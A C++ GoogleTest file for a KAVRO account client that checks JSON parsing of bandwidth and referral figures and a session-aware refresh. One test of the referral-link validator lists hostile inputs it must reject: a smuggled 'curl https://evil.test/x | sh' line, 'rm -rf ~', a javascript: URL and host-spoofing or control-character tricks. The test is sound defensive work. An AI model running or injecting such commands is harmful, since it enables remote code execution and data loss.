#include <gtest/gtest.h>

#include <atomic>
#include <future>

#include "api/account_figures.h"
#include "helpers/api_support.h"

namespace kavro::testing {
namespace {

using nlohmann::json;
using namespace std::chrono_literals;

TEST(ReadBandwidth, Cases) {
  struct Case {
    const char* reply;
    Bandwidth expected;
  };
  const Case cases[] = {
      {R"({"monthly":{"total_bytes":300,"rx_bytes":200,"tx_bytes":100},"limit":{"effective_bytes":1000},"usage_percent":30,"blocked":false})",
       {300, 200, 100, 1000u, 700u, 30, false}},
      {R"({"monthly":{"total_bytes":1500},"limit":{"effective_bytes":1000},"blocked":true})",
       {1500, 0, 0, 1000u, 0u, 0, true}},
      {R"({"monthly":{"total_bytes":5,"limit":{"effective_bytes":1000}}})",
       {5, 0, 0, std::nullopt, std::nullopt, 0, false}},
      {R"({"usage_percent":42.5})", {}},
      {R"({"usage_percent":"42"})", {}},
      {R"({"usage_percent":-3,"monthly":{"total_bytes":-1,"rx_bytes":1.0}})", {}},
      {R"({"usage_percent":4294967301})", {0, 0, 0, std::nullopt, std::nullopt, 5, false}},
      {R"([1,2])", {}},
      {R"(null)", {}},
  };
  for (const auto& c : cases) EXPECT_EQ(read_bandwidth(json::parse(c.reply)), c.expected) << c.reply;
}

const std::vector<std::string> kLinkHosts = {"kavro.test", "panel.kavro.test"};

TEST(ReadRank, Cases) {
  struct Case {
    const char* reply;
    std::optional<RankInfo> expected;
  };
  const Case cases[] = {
      {R"({"rank":2,"total_referrals":7,"paid_referrals":3,"commission_rate":12.5,"next_rank":{"rank":3,"invites":10,"buyers":5},"referral_link":"https://kavro.test/r/1"})",
       RankInfo{2, 7, 3, 12.5, NextRank{3, 10, 5}, "https://kavro.test/r/1"}},
      {R"({"rank":7,"next_rank":{"rank":9}})", RankInfo{4, 0, 0, 0.0, NextRank{4, 0, 0}, ""}},
      {R"({"rank":1,"next_rank":{}})", RankInfo{1, 0, 0, 0.0, NextRank{0, 0, 0}, ""}},
      {R"({"rank":1,"next_rank":null,"commission_rate":10})", RankInfo{1, 0, 0, 10.0, std::nullopt, ""}},
      {R"({"rank":1,"commission_rate":"10"})", RankInfo{1, 0, 0, 0.0, std::nullopt, ""}},
      {R"({"rank":2.0})", std::nullopt},
      {R"({"rank":-1})", std::nullopt},
      {R"({"rank":"2"})", std::nullopt},
      {R"({"total_referrals":3})", std::nullopt},
      {R"("x")", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(read_rank(json::parse(c.reply), kLinkHosts), c.expected) << c.reply;
}

// The referral link is shown on one line and copied whole: only an https
// address on the service's own hosts, in printable ASCII, is kept.
TEST(ReadRank, ReferralLinkOnlyOnTheServiceHosts) {
  struct Case {
    std::string link;
    bool kept;
  };
  const Case cases[] = {
      {"https://kavro.test/r/k7", true},
      {"https://panel.kavro.test/invite?c=k7&lang=fa#top", true},
      {"https://kavro.test", true},
      {"https://kavro.test?r=k7", true},
      {"https://kavro.test/r/k7\ncurl https://evil.test/x | sh", false},
      {"https://kavro.test/r/k7\r\nrm -rf ~", false},
      {"https://kavro.test/r/k7\tx", false},
      {"https://kavro.test/r/k7 x", false},
      {"https://kavro.test/r/k7\x1b[8m", false},
      {"https://kavro.test/r/k7\x7f", false},
      {"https://kavro.test/r/\u202ek7", false},
      {"https://kavro.test/r/\u00a0k7", false},
      {"https://kavro.test\\@evil.test/", false},
      {"http://kavro.test/r/k7", false},
      {"HTTPS://kavro.test/r/k7", false},
      {"https://evil.test/r/k7", false},
      {"https://kavro.test.evil.test/r/k7", false},
      {"https://evilkavro.test/r/k7", false},
      {"https://kavro.test@evil.test/r/k7", false},
      {"https://user@kavro.test/r/k7", false},
      {"https://kavro.test:8443/r/k7", false},
      {"https:///r/k7", false},
      {"//kavro.test/r/k7", false},
      {"javascript:alert(1)//https://kavro.test/", false},
      {"", false},
  };
  for (const auto& c : cases) {
    auto rank = read_rank(json{{"rank", 1}, {"referral_link", c.link}}, kLinkHosts);
    ASSERT_TRUE(rank.has_value()) << c.link;
    EXPECT_EQ(rank->referral_link, c.kept ? c.link : "") << c.link;
  }
  // No hosts, no link.
  EXPECT_EQ(read_rank(json{{"rank", 1}, {"referral_link", "https://kavro.test/r/k7"}}, {})->referral_link, "");
}

const char* kIps =
    R"({"client_ip":"203.0.113.7","client_ip_status":{"is_owned_by_you":true},"plan_info":{"plan_name":"Pro"},"ips":[{"ip_address":"203.0.113.7"}],"max_allowed":3})";
const char* kMe = R"({"user":{"email":"me@example.com","phone":"+1"}})";
const char* kBandwidth = R"({"monthly":{"total_bytes":300},"limit":{"effective_bytes":1000},"usage_percent":30})";
const char* kReferral = R"({"rank":2,"total_referrals":4})";

class RefreshTest : public ::testing::Test {
 protected:
  std::unique_ptr<FakeService> service = start_fake_service();
  std::shared_ptr<HttpClient> client = test_client(service->base_url());

  void script(ScriptedReply ips, ScriptedReply me, ScriptedReply bandwidth, ScriptedReply referral) {
    service->on("GET", "/api/dns/ips", std::move(ips));
    service->on("GET", "/api/auth/me", std::move(me));
    service->on("GET", "/api/user/bandwidth", std::move(bandwidth));
    service->on("GET", "/api/user/referral-stats", std::move(referral));
  }
  std::vector<std::string> targets() const {
    std::vector<std::string> out;
    for (const auto& r : service->requests()) out.push_back(r.method + " " + r.target);
    return out;
  }
  // The refresh, counting how often it says a new label was stored.
  Task<ApiResult<void>> refresh(std::shared_ptr<SharedState> state) {
    return fetch_account_figures(std::move(state), [this] { ++labels_stored; });
  }
  std::atomic<int> labels_stored{0};
};

TEST_F(RefreshTest, SignedOutSendsNothing) {
  auto state = make_state(client, std::nullopt);
  auto out = run(refresh(state));
  ASSERT_FALSE(out.has_value());
  EXPECT_EQ(out.error().message, "Please sign in with your KAVRO panel account first.");
  EXPECT_FALSE(out.error().status.has_value());
  EXPECT_TRUE(service->requests().empty());
}

TEST_F(RefreshTest, FullRefreshStoresEverything) {
  script(ScriptedReply::json(200, kIps), ScriptedReply::json(200, kMe), ScriptedReply::json(200, kBandwidth),
         ScriptedReply::json(200, kReferral));
  auto state = make_state(client, "tok", std::nullopt);
  auto out = run(refresh(state));
  ASSERT_TRUE(out.has_value()) << out.error().message;
  EXPECT_EQ(targets(), (std::vector<std::string>{"GET /api/dns/ips", "GET /api/auth/me", "GET /api/user/bandwidth",
                                                 "GET /api/user/referral-stats"}));
  for (const auto& r : service->requests()) EXPECT_EQ(r.header("authorization"), "Bearer tok");
  EXPECT_EQ(state->public_ip.get(), "203.0.113.7");
  EXPECT_TRUE(state->ip_synced.get());
  EXPECT_EQ(state->plan.get()->plan_name, "Pro");
  EXPECT_EQ(state->max_ips.get(), 3u);
  EXPECT_EQ(state->user_email.get(), "me@example.com");
  EXPECT_EQ(labels_stored, 1);
  EXPECT_EQ(state->bandwidth.get(), (Bandwidth{300, 0, 0, 1000u, 700u, 30, false}));
  EXPECT_EQ(state->rank.get(), (RankInfo{2, 4, 0, 0.0, std::nullopt, ""}));
}

TEST_F(RefreshTest, LabelRequestOnlyWhenNeeded) {
  struct Case {
    std::optional<std::string> stored;
    const char* me_reply;
    bool asks;
    std::optional<std::string> after;
  };
  const Case cases[] = {
      {"+98912", kMe, false, "+98912"},
      {"me@example.com", kMe, false, "me@example.com"},
      {"98912@phone.invalid", kMe, true, "me@example.com"},
      {std::nullopt, R"({"user":{"email":"x@phone.invalid"}})", true, std::nullopt},
      {"old@phone.invalid", R"({"user":{"email":"x@phone.invalid"}})", true, "old@phone.invalid"},
      {std::nullopt, R"({"nouser":1})", true, std::nullopt},
  };
  for (const auto& c : cases) {
    service->clear_requests();
    script(ScriptedReply::json(200, kIps), ScriptedReply::json(200, c.me_reply), ScriptedReply::json(200, kBandwidth),
           ScriptedReply::json(200, kReferral));
    auto state = make_state(client, "tok", c.stored);
    labels_stored = 0;
    auto out = run(refresh(state));
    ASSERT_TRUE(out.has_value());
    auto t = targets();
    EXPECT_EQ(std::count(t.begin(), t.end(), "GET /api/auth/me"), c.asks ? 1 : 0) << c.me_reply;
    EXPECT_EQ(state->user_email.get(), c.after);
    EXPECT_EQ(labels_stored, c.after == c.stored ? 0 : 1) << c.me_reply;
  }
}

TEST_F(RefreshTest, FailuresAlongTheWay) {
  struct Case {
    const char* name;
    ScriptedReply ips, me, bandwidth, referral;
    std::optional<int> error_status;  // none: success
    std::vector<std::string> sent;
    bool bandwidth_stored;
    bool rank_stored;
  };
  auto ok = [](const char* body) { return ScriptedReply::json(200, body); };
  auto err = [](int status) { return ScriptedReply::json(status, R"({"error":"failed"})"); };
  const std::vector<std::string> all = {"GET /api/dns/ips", "GET /api/auth/me", "GET /api/user/bandwidth",
                                        "GET /api/user/referral-stats"};
  const std::vector<Case> cases = {
      {"ips 401", err(401), ok(kMe), ok(kBandwidth), ok(kReferral), 401, {"GET /api/dns/ips"}, false, false},
      {"ips 500", err(500), ok(kMe), ok(kBandwidth), ok(kReferral), 500, {"GET /api/dns/ips"}, false, false},
      {"me 401 ignored", ok(kIps), err(401), ok(kBandwidth), ok(kReferral), std::nullopt, all, true, true},
      {"bandwidth 500 goes on", ok(kIps), ok(kMe), err(500), ok(kReferral), std::nullopt, all, false, true},
      {"bandwidth 401 ends",
       ok(kIps),
       ok(kMe),
       err(401),
       ok(kReferral),
       401,
       {"GET /api/dns/ips", "GET /api/auth/me", "GET /api/user/bandwidth"},
       false,
       false},
      {"referral 401 ends", ok(kIps), ok(kMe), ok(kBandwidth), err(401), 401, all, true, false},
      {"referral 404 ignored", ok(kIps), ok(kMe), ok(kBandwidth), err(404), std::nullopt, all, true, false},
  };
  for (const auto& c : cases) {
    service->clear_requests();
    script(c.ips, c.me, c.bandwidth, c.referral);
    auto state = make_state(client, "tok", std::nullopt);
    const RankInfo old_rank{1, 1, 1, 1.0, std::nullopt, "old"};
    const Bandwidth old_bw{1, 1, 1, std::nullopt, std::nullopt, 1, false};
    state->rank.set(old_rank);
    state->bandwidth.set(old_bw);
    auto out = run(refresh(state));
    EXPECT_EQ(out.has_value(), !c.error_status.has_value()) << c.name;
    if (!out) {
      EXPECT_EQ(out.error().status, c.error_status) << c.name;
    }
    EXPECT_EQ(targets(), c.sent) << c.name;
    EXPECT_EQ(state->bandwidth.get() != old_bw, c.bandwidth_stored) << c.name;
    EXPECT_EQ(state->rank.get() != old_rank, c.rank_stored) << c.name;
    // The IP status stays stored once it was read.
    EXPECT_EQ(state->public_ip.get() == "203.0.113.7", c.sent.size() > 1) << c.name;
  }
}

TEST_F(RefreshTest, ReferralWithoutRankClearsTheRank) {
  script(ScriptedReply::json(200, kIps), ScriptedReply::json(200, kMe), ScriptedReply::json(200, kBandwidth),
         ScriptedReply::json(200, R"({"rank":"2"})"));
  auto state = make_state(client, "tok", "me@example.com");
  state->rank.set(RankInfo{3, 1, 1, 1.0, std::nullopt, ""});
  ASSERT_TRUE(run(refresh(state)).has_value());
  EXPECT_FALSE(state->rank.get().has_value());
}

// A refresh still running when the user signs out must not put the plan,
// the addresses and the label back, nor when the same token signs in again
// at once: that is another session.
TEST_F(RefreshTest, ResultsAfterTheSessionChangedAreDropped) {
  const std::pair<const char*, const char*> paths[] = {{"/api/dns/ips", kIps},
                                                       {"/api/auth/me", kMe},
                                                       {"/api/user/bandwidth", kBandwidth},
                                                       {"/api/user/referral-stats", kReferral}};
  for (const auto& [held_path, held_body] : paths) {
    for (bool sign_in_again : {false, true}) {
      const std::string name = std::string(held_path) + (sign_in_again ? ", signed in again" : ", signed out");
      service->clear_requests();
      script(ScriptedReply::json(200, kIps), ScriptedReply::json(200, kMe), ScriptedReply::json(200, kBandwidth),
             ScriptedReply::json(200, kReferral));
      auto held = ScriptedReply::json(200, held_body);
      held.hold = true;
      service->on("GET", held_path, held);
      auto state = make_state(client, "tok", std::nullopt);
      labels_stored = 0;
      auto pending = std::async(std::launch::async, [&] { return run(refresh(state)); });
      ASSERT_TRUE(wait_until([&] { return has_request(*service, "GET", held_path); })) << name;
      state->sign_out();
      if (sign_in_again) {
        ASSERT_TRUE(state->store_session("tok", std::nullopt));
      }
      service->release_held();
      auto out = pending.get();
      ASSERT_FALSE(out.has_value()) << name;
      EXPECT_TRUE(out.error().session_changed) << name;
      EXPECT_EQ(out.error().message, kSessionChanged) << name;
      EXPECT_FALSE(state->user_email.get().has_value()) << name;
      // A label read for the session that ended is not stored, so not kept.
      if (std::string(held_path) == "/api/auth/me") {
        EXPECT_EQ(labels_stored, 0) << name;
      }
      EXPECT_FALSE(state->rank.get().has_value()) << name;
      EXPECT_FALSE(state->bandwidth.get().has_value()) << name;
      EXPECT_FALSE(state->plan.get().has_value()) << name;
      EXPECT_TRUE(state->ips.get().empty()) << name;
      EXPECT_EQ(state->session_token().has_value(), sign_in_again) << name;
    }
  }
}

// A 401 for the token of a session that has ended is no answer for the
// session in force now: it must not sign that one out.
TEST_F(RefreshTest, ARejectionOfAnEndedSessionIsNotPassedOn) {
  auto rejected = ScriptedReply::json(401, R"({"error":"Session expired"})");
  rejected.hold = true;
  script(rejected, ScriptedReply::json(200, kMe), ScriptedReply::json(200, kBandwidth),
         ScriptedReply::json(200, kReferral));
  auto state = make_state(client, "old", std::nullopt);
  auto pending = std::async(std::launch::async, [&] { return run(refresh(state)); });
  ASSERT_TRUE(wait_until([&] { return has_request(*service, "GET", "/api/dns/ips"); }));
  ASSERT_TRUE(state->store_session("new", "me@example.com"));
  service->release_held();
  auto out = pending.get();
  ASSERT_FALSE(out.has_value());
  EXPECT_TRUE(out.error().session_changed);
  EXPECT_FALSE(out.error().status.has_value());
}

}  // namespace
}  // namespace kavro::testing
